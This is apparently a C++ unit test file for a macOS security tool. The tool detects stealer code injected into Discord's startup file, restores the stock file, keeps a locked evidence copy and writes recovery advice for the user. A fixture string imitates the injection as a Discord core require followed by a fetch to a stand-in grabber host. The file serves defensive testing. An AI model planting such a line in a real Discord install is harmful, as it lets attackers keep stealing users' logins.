// Reading, putting back and the evidence copy of a startup file, the words
// for the person and the autopsy's additions; once through the real owner
// layer as a person's account.
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <set>

#include <fmt/format.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "autopsy/record.h"
#include "baits/home_test.h"
#include "base/files.h"
#include "base/testutil.h"
#include "clientfix/clientfix.h"
#include "clientfix/internal.h"

namespace qvl::clientfix {
namespace {

using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;

// A line that loads the core like Discord's own, with a fetch behind it: enough for "injected",
// with one link to report.
const std::string kCode = "module.exports = require('./core.asar');\nfetch('https://grab.example/x');\n";
// What Restore writes: the stock statement and one line end.
const std::string kStockFile = std::string(kStock) + "\n";

// Plain file operations on a temporary tree, with a clock that stands still.
struct PutBack : ::testing::Test {
  testutil::TempDir t;
  // Both keep and folderName take their time from here, so the tests can tell the evidence
  // folder's name beforehand.
  Time now = Time::Date(2026, 12, 16, 14, 30, 5);
  std::string path = t / "discord/0.0.300/modules/discord_desktop_core/index.js";
  IO io;
  // Run after each rewrite: a stealer's watcher writing its code back.
  std::function<void()> afterWrite;

  void SetUp() override {
    testutil::WriteText(path, kCode);
    // Like the real reader as far as Look can tell: over the limit the error is ErrTooBig itself,
    // which Look treats as a finding and not as a failure.
    io.Read = [](const std::string& p, int64_t limit) -> Result<std::string> {
      auto r = ReadFile(p);
      if (r && static_cast<int64_t>(r->size()) > limit) return Fail(ErrTooBig);
      return r;
    };
    // afterWrite runs before the result is returned, so its change is in place when Restore reads
    // the file back.
    io.Rewrite = [this](const std::string& p, std::string_view b) -> Status {
      auto s = WriteFileAtomic(p, b);
      if (afterWrite) afterWrite();
      return s;
    };
    io.Changed = [](const std::string& p) -> std::optional<Time> {
      struct stat st {};
      if (lstat(p.c_str(), &st) != 0) return std::nullopt;
      return Time::Unix(st.st_mtim.tv_sec, st.st_mtim.tv_nsec);
    };
    // Not made here: the first copy has to make the folder itself.
    io.Evidence = t / "evidence";
    io.Now = [this] { return now; };
  }
  File file() const { return File{.Client = "Discord", .Path = path, .Modules = "", .Mods = {}}; }
  // The name keep gives a copy of `data` at the current `now`, without a suffix. It is built anew
  // here, so a change of the format in keep shows up as a failing test.
  std::string folderName(const std::string& data) const {
    const Civil c = now.Local().Fields();
    return fmt::format("discord-{:04}{:02}{:02}-{:02}{:02}{:02}-{}", c.year, c.month, c.day, c.hour, c.minute,
                       c.second, Sum(data).substr(0, 8));
  }
};

// The whole way once: look, copy, put back, read back. Then the same code comes a second time, to
// show that the copy is found by path and content.
TEST_F(PutBack, PutsBackWithEvidenceReusedForTheSameContent) {
  const Reading r = Look(file(), io);
  ASSERT_EQ(r.Found, "injected");
  EXPECT_THAT(r.Links, ElementsAre("https://grab.example/x"));
  EXPECT_FALSE(r.Changed.IsZero());
  const alerts::ClientFix f = Restore(r, io);
  EXPECT_TRUE(f.Restored);
  EXPECT_EQ(f.Problem, "");
  // The hash is that of the changed content, not of what was put back, so the record and the
  // evidence copy belong together.
  EXPECT_EQ(f.SHA256, Sum(kCode));
  EXPECT_EQ(f.Evidence, t / "evidence/" + folderName(kCode));
  EXPECT_EQ(testutil::ReadText(path), kStockFile);
  EXPECT_EQ(testutil::ReadText(f.Evidence + "/startup-file.txt"), kCode);
  const std::string about = testutil::ReadText(f.Evidence + "/about.txt");
  // The whole text is compared, so a new or moved line fails here. The change time is cut to full
  // seconds, as stamp does, and there is no line for loaded files because none are loaded.
  EXPECT_EQ(about, "What a stealer wrote into Discord's startup file, as QVL found it.\n\nFile: " + path +
                       "\nSHA-256: " + Sum(kCode) + "\nSize: " + std::to_string(kCode.size()) +
                       " bytes\nLast changed: " + Time::Unix(r.Changed.UnixSec()).RFC3339() +
                       "\nFound: " + now.Local().RFC3339() + "\nWeb addresses in it: https://grab.example/x\n");
  struct stat st {};
  ASSERT_EQ(stat(f.Evidence.c_str(), &st), 0);
  // The exact mode bits, which the chmod after mkdir keeps independent of the umask. The files
  // inside are checked for 0600 in the same way.
  EXPECT_EQ(st.st_mode & 07777, 0700u);
  ASSERT_EQ(stat((f.Evidence + "/about.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0600u);
  EXPECT_EQ(Line(f), "Discord's startup file (" + path +
                         ") had code added to it: that's how stealers keep taking your Discord login after they're "
                         "gone. It sends to https://grab.example/x. QVL put Discord's own file back, and kept the "
                         "changed one as evidence (" + f.Evidence + ").");

  // The stealer writes the same code again a minute later: the copy is reused.
  testutil::WriteText(path, kCode);
  // A minute on, a new copy would get another folder name. Getting the first folder back shows
  // that the content decided, not the time.
  now = now.Add(std::chrono::minutes(1));
  const alerts::ClientFix again = Restore(Look(file(), io), io);
  EXPECT_TRUE(again.Restored);
  EXPECT_EQ(again.Evidence, f.Evidence);
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(io.Evidence), {}), 1);
}

TEST_F(PutBack, NameTakenGetsASuffix) {
  // A folder of that name holding another file's copy is never reused.
  const std::string taken = t / "evidence/" + folderName(kCode);
  // This about.txt names another file and has no hash line, so kept passes it over although the
  // folder's name fits. Both the plain name and -2 are taken, which leaves -3.
  testutil::WriteText(taken + "/about.txt", "File: /elsewhere\n");
  testutil::WriteText(taken + "-2/about.txt", "File: /elsewhere\n");
  const alerts::ClientFix f = Restore(Look(file(), io), io);
  EXPECT_EQ(f.Evidence, taken + "-3");
  EXPECT_TRUE(f.Restored);
}

// The ways Restore can fall short, one after the other on the same fixture. Each part changes just
// some of the hooks, so the order matters: a hook set in one part is still in force in the next.
TEST_F(PutBack, Failures) {
  // Put straight back by a watcher of the stealer's.
  afterWrite = [this] { testutil::WriteText(path, kCode); };
  alerts::ClientFix f = Restore(Look(file(), io), io);
  EXPECT_FALSE(f.Restored);
  EXPECT_EQ(f.Problem, "Discord's own file was written, but something changed it again");
  // The copy was made before the rewrite, so it is there although the put-back didn't hold.
  EXPECT_FALSE(f.Evidence.empty());

  // A rewrite refused, and no evidence folder possible: both problems, in order.
  afterWrite = nullptr;
  io.Rewrite = [](const std::string&, std::string_view) -> Status { return Fail(Error::New("leads somewhere else (a link)")); };
  // The folder above "none" doesn't exist, and keep makes one level only, so its mkdir fails.
  io.Evidence = t / "evidence/startup-file.txt/none";
  f = Restore(Look(file(), io), io);
  EXPECT_FALSE(f.Restored);
  EXPECT_THAT(f.Problem, HasSubstr("couldn't keep a copy of it: "));
  // The copy is tried first, so its problem stands first and the refused rewrite follows after ";
  // ".
  EXPECT_THAT(f.Problem, ::testing::EndsWith("; couldn't put Discord's own file back: leads somewhere else (a link)"));
  EXPECT_EQ(testutil::ReadText(path), kCode);
  EXPECT_THAT(Line(f), ::testing::EndsWith(" QVL couldn't put Discord's own file back: " + f.Problem + "."));

  // No evidence folder configured.
  io.Evidence = "";
  // A working rewrite again. The file still holds the code, since the rewrite before was refused.
  io.Rewrite = [](const std::string& p, std::string_view b) { return WriteFileAtomic(p, b); };
  f = Restore(Look(file(), io), io);
  EXPECT_TRUE(f.Restored);
  // No evidence folder is no problem to report, so the line uses the short wording without a
  // place.
  EXPECT_THAT(Line(f), ::testing::EndsWith(" QVL put Discord's own file back."));

  // Too big to read: injected, put back without a copy, hashed by the IO.
  io.Evidence = t / "evidence";
  // This reader goes on refusing after the rewrite as well, so the read back can't confirm
  // anything. That is why Restored isn't checked in this part.
  io.Read = [](const std::string&, int64_t) -> Result<std::string> { return Fail(ErrTooBig); };
  io.Hash = [](const std::string&) -> Result<std::string> { return std::string(64, 'a'); };
  const Reading big = Look(file(), io);
  EXPECT_EQ(big.Found, "injected");
  // No data and no error together mark the file that was too big; the verdict and the hash are all
  // that is known of it.
  EXPECT_FALSE(big.Data);
  EXPECT_FALSE(big.Err);
  f = Restore(big, io);
  EXPECT_EQ(f.SHA256, std::string(64, 'a'));
  EXPECT_EQ(f.Evidence, "");

  // Any other read error travels in the reading.
  io.Read = [](const std::string&, int64_t) -> Result<std::string> { return Fail(Error::New("gone")); };
  const Reading bad = Look(file(), io);
  ASSERT_TRUE(bad.Err);
  // A failed read gives no verdict. The hash in the record below is then the one of an empty text,
  // and so says nothing about the file.
  EXPECT_EQ(bad.Found, "");
  EXPECT_EQ(Fix(bad, now).SHA256, Sum(""));
}

// A finished record without any file behind it. The path is fixed, so the lines expected below can
// share one beginning.
alerts::ClientFix rec(std::string client, std::string found, bool restored, std::string problem = "",
                      std::vector<std::string> loads = {}) {
  alerts::ClientFix f;
  f.Client = std::move(client), f.Path = "/p/index.js", f.Found = std::move(found), f.Restored = restored;
  f.Problem = std::move(problem), f.Loads = std::move(loads);
  if (f.Found == "mod") f.Mod = "BetterDiscord";
  return f;
}

// The words are compared in full where they are short, so a change of wording has to be made here
// too. After that Apply runs three times on one autopsy, each time adding to what the last run
// left.
TEST(Words, LinesStepsAndTheAutopsy) {
  const std::string head = "Discord's startup file (/p/index.js)";
  EXPECT_EQ(Line(rec("Discord", "mod", false)), head + " loads BetterDiscord, a Discord mod: left as it is.");
  EXPECT_EQ(Line(rec("Discord", "loader", false, "", {"/a.js", "/b.js"})),
            head + " was changed to load /a.js, /b.js, which isn't a Discord mod QVL knows. QVL left it as it is.");
  EXPECT_EQ(Line(rec("Discord", "unreadable", false, "the file was made a link to somewhere else")),
            head + " can't be checked: the file was made a link to somewhere else.");
  EXPECT_EQ(Line(rec("Discord", "stock", false)), head + " is Discord's own.");
  EXPECT_EQ(Line(rec("Discord", "injected", false)),
            head + " had code added to it: that's how stealers keep taking your Discord login after they're gone. "
                   "QVL left it as it is.");

  // Neither a mod nor a stock file calls for a new password, so there are no steps at all, not
  // even the first.
  EXPECT_THAT(Steps({rec("Discord", "mod", false), rec("Discord", "stock", false)}), IsEmpty());
  const std::string first =
      "Change your Discord password now, from your phone or another device, and turn on two-factor authentication if "
      "it's off. Then in Discord: User Settings \u203a Devices \u203a Log out all known devices. Discord and Discord "
      "PTB on this Mac had been changed to send your login, password changes and payment details to the attacker.";
  // Discord comes twice but is named once. Two files are still changed, and the first of them, the
  // PTB loader, gives the single step about installing again; the last record, with its problem
  // "no", adds none.
  EXPECT_THAT(Steps({rec("Discord", "injected", true), rec("Discord PTB", "loader", false, "", {"/x.js"}),
                     rec("Discord", "injected", false, "no")}),
              ElementsAre(first, "Discord PTB was set to load /x.js, which QVL doesn't know and left in place: if you "
                                 "didn't just install a Discord mod, uninstall Discord PTB, delete its folder, and "
                                 "install it again from discord.com before you log in to it."));
  // The other way round: now the file that couldn't be put back comes first, so its wording is
  // used and the loader gets no step of its own.
  EXPECT_THAT(Steps({rec("Discord", "injected", false, "couldn't put Discord's own file back: denied"),
                     rec("Discord PTB", "loader", false, "", {"/x.js"})}),
              ElementsAre(::testing::StartsWith("Change your Discord password now"),
                          "QVL couldn't put Discord's own file back (couldn't put Discord's own file back: denied). "
                          "Uninstall Discord, delete its folder, and install it again from discord.com before you log "
                          "in to it."));

  autopsy::Autopsy a;
  a.Steps = {"old step"};
  a.Summary = {"old summary"};
  a.Answer = "no-sign";
  // A mod adds its record and its line, but the answer stays as it was: Apply stops before it
  // touches answer, headline or steps.
  Apply(&a, {rec("Discord", "mod", false)});
  EXPECT_EQ(a.Answer, "no-sign");
  EXPECT_EQ(a.Clients.size(), 1u);
  EXPECT_EQ(a.Left.size(), 1u);
  // Put back already, so the headline asks for a new password but not for a new install.
  Apply(&a, {rec("Discord", "injected", true)});
  EXPECT_EQ(a.Answer, "read");
  EXPECT_EQ(a.Headline,
            "It changed your Discord app to go on stealing your Discord login: change your Discord password now");
  EXPECT_THAT(a.Steps, ElementsAre(::testing::StartsWith("Change your Discord password now"), "old step"));
  EXPECT_THAT(a.Summary, ElementsAre(::testing::StartsWith("It changed the Discord app on this Mac"), "old summary"));
  // The loader is still in place, which adds the second half of the headline. The count of three
  // below is one record from each run so far.
  Apply(&a, {rec("Discord", "loader", false, "", {"/x.js"})});
  EXPECT_THAT(a.Headline, ::testing::EndsWith(", and reinstall Discord before you log in to it"));
  EXPECT_EQ(a.Clients.size(), 3u);
  // Without an autopsy the call does nothing; the check is that it returns.
  Apply(nullptr, {rec("Discord", "injected", true)});
}

// Through the owner layer, as the person's account: the put-back file stays
// hers, the copy is root's, and a file turned into a link is refused.
class AsOwner : public baits::PersonHome {};

TEST_F(AsOwner, ReadsAndWritesAsThePerson) {
  const std::string dir = home + "/Library/Application Support/discord/0.0.300/modules/discord_desktop_core";
  // Named from the top down, each folder after the one that holds it.
  MakeFolders({"Library", "Library/Application Support", "Library/Application Support/discord",
               "Library/Application Support/discord/0.0.300", "Library/Application Support/discord/0.0.300/modules",
               "Library/Application Support/discord/0.0.300/modules/discord_desktop_core"});
  const std::string path = dir + "/index.js";
  testutil::WriteText(path, kCode);
  // The test itself wrote the file, so it is handed to the person first. Changing the owner needs
  // root, which the test therefore runs as.
  chown(path.c_str(), kAnn, kAnnGroup);
  chmod(path.c_str(), 0644);
  testutil::TempDir evidence;
  const IO io = OwnerIO(ann, evidence / "evidence");

  // Listing goes through the owner layer too, as the layer's own List is handed to Find in place
  // of ListDir.
  auto files = Find("darwin", io.List, ann);
  ASSERT_EQ(files.size(), 1u);
  const alerts::ClientFix f = Restore(Look(files[0], io), io);
  EXPECT_TRUE(f.Restored) << f.Problem;
  EXPECT_EQ(testutil::ReadText(path), kStockFile);
  struct stat st {};
  ASSERT_EQ(stat(path.c_str(), &st), 0);
  // The file put back must keep its owner and its mode: Discord runs as the person and has to read
  // it as before.
  EXPECT_EQ(st.st_uid, kAnn);
  EXPECT_EQ(st.st_mode & 07777, 0644u);
  ASSERT_EQ(stat((f.Evidence + "/startup-file.txt").c_str(), &st), 0);
  // The copy belongs to root, as keep writes it with plain calls of this process and not through
  // the owner layer. With mode 0600 the person's programs can't change the evidence.
  EXPECT_EQ(st.st_uid, 0u);

  // Root's own file behind a link is neither read nor written.
  testutil::WriteText(evidence / "secret", kCode);
  // The file is swapped for a link after Find has reported it, so files[0] still names the path.
  // The check has to hold at the time of reading, not just at the listing.
  unlink(path.c_str());
  symlink((evidence / "secret").c_str(), path.c_str());
  const Reading r = Look(files[0], io);
  ASSERT_TRUE(r.Err);
  EXPECT_TRUE(io.Blocked(*r.Err));
  // The words come from the Why hook, which gives the person a reason in place of the system's
  // error text.
  EXPECT_EQ(io.why(*r.Err), "the file was made a link to somewhere else");
  EXPECT_FALSE(io.Rewrite(path, kStockFile));
  // The target still holds the code, so the refused rewrite didn't go through the link.
  EXPECT_EQ(testutil::ReadText(evidence / "secret"), kCode);
}

}  // namespace
}  // namespace qvl::clientfix

namespace qvl::clientfix {
namespace {

// The watch over files kept in memory: each content, read failures to come,
// change times, and what a stealer's watcher does after each rewrite.
struct WatchTest : ::testing::Test {
  testutil::TempDir t;
  std::map<std::string, std::string> files;
  std::map<std::string, std::vector<Error>> failures;  // the next reads fail with these, in turn
  std::map<std::string, Time> changed;
  std::function<void(const std::string&)> afterWrite;
  std::set<std::string> busy;
  std::vector<std::string> log;
  Time now = Time::Date(2026, 12, 16, 14, 0, 0);
  // Stands for the owner layer's refusal. The Blocked hook below knows it by its identity, so
  // another error with the same text wouldn't count.
  const Error linked = Error::New("the file was made a link");
  // The watch remembers what it has seen from one call to the next. Each test gets a fresh fixture
  // and so starts with a watch that knows nothing.
  Watch w{Watch::Hooks{.Busy = [this](const std::string& p) { return busy.contains(p); },
                       .Now = [this] { return now; },
                       .Logf = [this](std::string_view l) { log.emplace_back(l); }}};

  // A person with these files and hooks on the fixture's maps. A test may change the maps between
  // two checks and the same person sees it, as the hooks hold the fixture and not a copy.
  Person person(std::vector<std::string> paths) {
    Person p;
    for (auto& path : paths) p.Files.push_back(File{.Client = "Discord", .Path = path, .Modules = "", .Mods = {}});
    p.IO.Read = [this](const std::string& path, int64_t) -> Result<std::string> {
      // Planned failures go first, one for each read, and then the content is served again. Each
      // look at a file uses up one, or two when it is put back and read again.
      auto& f = failures[path];
      if (!f.empty()) {
        Error e = f.front();
        f.erase(f.begin());
        return Fail(e);
      }
      return files[path];
    };
    // The content is stored before afterWrite runs, so a stealer played by afterWrite has the last
    // word and the read back finds its code.
    p.IO.Rewrite = [this](const std::string& path, std::string_view b) -> Status {
      files[path] = std::string(b);
      if (afterWrite) afterWrite(path);
      return Ok();
    };
    p.IO.Changed = [this](const std::string& path) -> std::optional<Time> {
      if (!changed.contains(path)) return std::nullopt;
      return changed[path];
    };
    p.IO.Blocked = [this](const Error& e) { return e.Identity() == linked.Identity(); };
    // The prefix shows in the test of unreadable files that the problem was worded by this hook.
    p.IO.Why = [](const Error& e) { return "because " + e.Text(); };
    p.IO.Now = [this] { return now; };
    return p;
  }
  int logged(std::string_view part) const {
    return static_cast<int>(std::count_if(log.begin(), log.end(), [&](const auto& l) { return l.find(part) != std::string::npos; }));
  }
};

TEST_F(WatchTest, AStealerThatWritesItBackAtOnce) {
  files["/a"] = kCode;
  // Each put-back is undone before Restore can read it back, so none of them ever holds.
  afterWrite = [this](const std::string& p) { files[p] = kCode; };
  Person p = person({"/a"});
  p.IO.Evidence = t / "evidence";
  std::vector<Checkup> checks;
  for (int i = 0; i < 4; ++i) checks.push_back(w.Health({p}));
  // The count tells the state at each look, so it stays 1 even when nothing new is reported or
  // tried.
  for (const auto& c : checks) EXPECT_EQ(c.Injected, 1);
  ASSERT_EQ(checks[0].Fixed.size(), 1u);
  EXPECT_FALSE(checks[0].Fixed[0].Restored);
  EXPECT_THAT(checks[0].Fixed[0].Problem, ::testing::EndsWith("something changed it again"));
  // The same code in the same file was reported by the first look; the later ones stay silent
  // about it.
  for (int i = 1; i < 4; ++i) EXPECT_THAT(checks[i].Fixed, IsEmpty()) << i;
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(p.IO.Evidence), {}), 1);
  // Three tries, then the watch gives up on this content and says so once. The next line agrees:
  // three entries for four looks, as the fourth doesn't try.
  EXPECT_EQ(logged("couldn't be put back 3 times"), 1);
  EXPECT_EQ(logged("discord check: code was written into /a"), 3);

  // From the fourth look on the record says why nothing is tried; a new
  // content starts again.
  afterWrite = nullptr;
  // Nothing would undo a put-back any more, yet the content given up on isn't tried again through
  // this way either.
  auto found = w.AfterCatch({p}, Time(), {});
  EXPECT_THAT(found.Other, IsEmpty());
  // One line more makes it another content, for which the count of tries starts anew.
  files["/a"] = kCode + "// more\n";
  const Checkup c = w.Health({p});
  ASSERT_EQ(c.Fixed.size(), 1u);
  EXPECT_TRUE(c.Fixed[0].Restored);
}

TEST_F(WatchTest, EachFindingOnce) {
  files["/inj"] = kCode;
  files["/load"] = "require('/x.js');" + std::string(kStock);
  // Just the beginning of the stock statement, as left by a write that isn't finished: logged, but
  // neither counted as injected nor changed.
  files["/empty"] = "module.exports";
  files["/busy"] = kCode;
  busy.insert("/busy");
  Person p = person({"/inj", "/load", "/empty", "/busy"});

  Checkup c = w.Health({p});
  // All four files count as looked at, also the busy and the empty one, though these add to no
  // other count.
  EXPECT_EQ(c.Checked, 4);
  EXPECT_EQ(c.Injected, 1);
  EXPECT_EQ(c.Loaders, 1);
  ASSERT_EQ(c.Fixed.size(), 1u);
  EXPECT_TRUE(c.Fixed[0].Restored);
  ASSERT_EQ(c.NewLoaders.size(), 1u);
  EXPECT_THAT(c.NewLoaders[0].Loads, ElementsAre("/x.js"));
  // The busy file holds the same code as /inj but is left alone for now, since another write to it
  // may still be under way.
  EXPECT_EQ(files["/busy"], kCode);
  EXPECT_EQ(logged("discord check: /empty is empty (being written?)"), 1);
  EXPECT_EQ(logged("discord check: /busy was just written"), 1);

  // Written again: reported again; the same loader is not.
  files["/inj"] = kCode;
  // This time the first put-back held, so the same code is a new event and is reported again,
  // unlike code that was never removed.
  c = w.Health({p});
  EXPECT_EQ(c.Fixed.size(), 1u);
  EXPECT_THAT(c.NewLoaders, IsEmpty());
  // The loader still counts in the state; it is just no longer news.
  EXPECT_EQ(c.Loaders, 1);
  // The loader loads something else now: reported again.
  files["/load"] = "require('/y.js');" + std::string(kStock);
  EXPECT_EQ(w.Health({p}).NewLoaders.size(), 1u);
}

TEST_F(WatchTest, Unreadable) {
  files["/a"] = std::string(kStock);
  Person p = person({"/a"});
  // One passing failure, then fine: never reported.
  failures["/a"] = {Error::New("busy")};
  // A single failed read may pass by itself, so it isn't even counted. The good read after it
  // starts the count of failures anew.
  EXPECT_EQ(w.Health({p}).Unreadable, 0);
  EXPECT_EQ(w.Health({p}).Unreadable, 0);
  // Two in a row: reported once, counted each time.
  failures["/a"] = {Error::New("denied"), Error::New("denied"), Error::New("denied")};
  EXPECT_EQ(w.Health({p}).Unreadable, 0);
  Checkup c = w.Health({p});
  // The second failure in a row is the one that counts and is reported. A third is counted again
  // but brings no second report.
  EXPECT_EQ(c.Unreadable, 1);
  ASSERT_EQ(c.NewUnreadable.size(), 1u);
  // The verdict "unreadable" is set by the watch: Look leaves it empty after a failed read.
  EXPECT_EQ(c.NewUnreadable[0].Found, "unreadable");
  EXPECT_EQ(c.NewUnreadable[0].Problem, "because denied");
  EXPECT_EQ(c.NewUnreadable[0].Time, now);
  c = w.Health({p});
  EXPECT_EQ(c.Unreadable, 1);
  EXPECT_THAT(c.NewUnreadable, IsEmpty());
  // Readable again, then refused by the owner layer: reported at once.
  EXPECT_EQ(w.Health({p}).Unreadable, 0);
  failures["/a"] = {linked};
  // A refusal by the owner layer won't pass by itself, so one is enough and no second failure is
  // waited for.
  EXPECT_EQ(w.Health({p}).NewUnreadable.size(), 1u);
  // A catch skips a file it can't read.
  failures["/a"] = {linked};
  auto found = w.AfterCatch({p}, now, {});
  EXPECT_THAT(found.Catch, IsEmpty());
}

// Four files around the start of a caught program, to show which findings are put down to it:
// change time and verdict decide together.
TEST_F(WatchTest, AfterACatch) {
  const Time started = now;
  files["/mine"] = kCode;
  // Four seconds before the start still counts as the catch's, while the next file's six seconds
  // don't, so the leeway lies between the two.
  changed["/mine"] = started.Add(-std::chrono::seconds(4));
  files["/older"] = kCode;
  changed["/older"] = started.Add(-std::chrono::seconds(6));
  files["/loader"] = "require('/x.js');" + std::string(kStock);
  changed["/loader"] = started.Add(-std::chrono::seconds(1));
  files["/oldloader"] = "require('/x.js');" + std::string(kStock);
  changed["/oldloader"] = started.Add(-std::chrono::hours(1));
  Person p = person({"/mine", "/older", "/loader", "/oldloader"});

  auto found = w.AfterCatch({p}, started, {42});
  ASSERT_EQ(found.Catch.size(), 2u);
  EXPECT_EQ(found.Catch[0].Path, "/mine");
  EXPECT_TRUE(found.Catch[0].Restored);
  // A loader changed about the time of the catch is reported with it, but its content stays, as
  // checked below: it may be a mod the person wants.
  EXPECT_EQ(found.Catch[1].Path, "/loader");
  EXPECT_EQ(found.Catch[1].Found, "loader");
  // Code that is older than the catch is put back and reported all the same, just not as the
  // catch's. The old loader is in neither list.
  ASSERT_EQ(found.Other.size(), 1u);
  EXPECT_EQ(found.Other[0].Path, "/older");
  EXPECT_EQ(files["/mine"], kStockFile);
  EXPECT_EQ(files["/loader"], "require('/x.js');" + std::string(kStock));
  EXPECT_EQ(logged("after a catch: /mine held code"), 1);

  // With no catch time, code is put back but none of it is the catch's, and
  // loaders are not reported.
  files["/mine"] = kCode;
  // A zero time means that the start isn't known, so no change can be put down to the catch.
  // /older is stock since the first call and doesn't come up again.
  found = w.AfterCatch({p}, Time(), {});
  EXPECT_THAT(found.Catch, IsEmpty());
  ASSERT_EQ(found.Other.size(), 1u);
  EXPECT_EQ(found.Other[0].Path, "/mine");
}

}  // namespace
}  // namespace qvl::clientfix
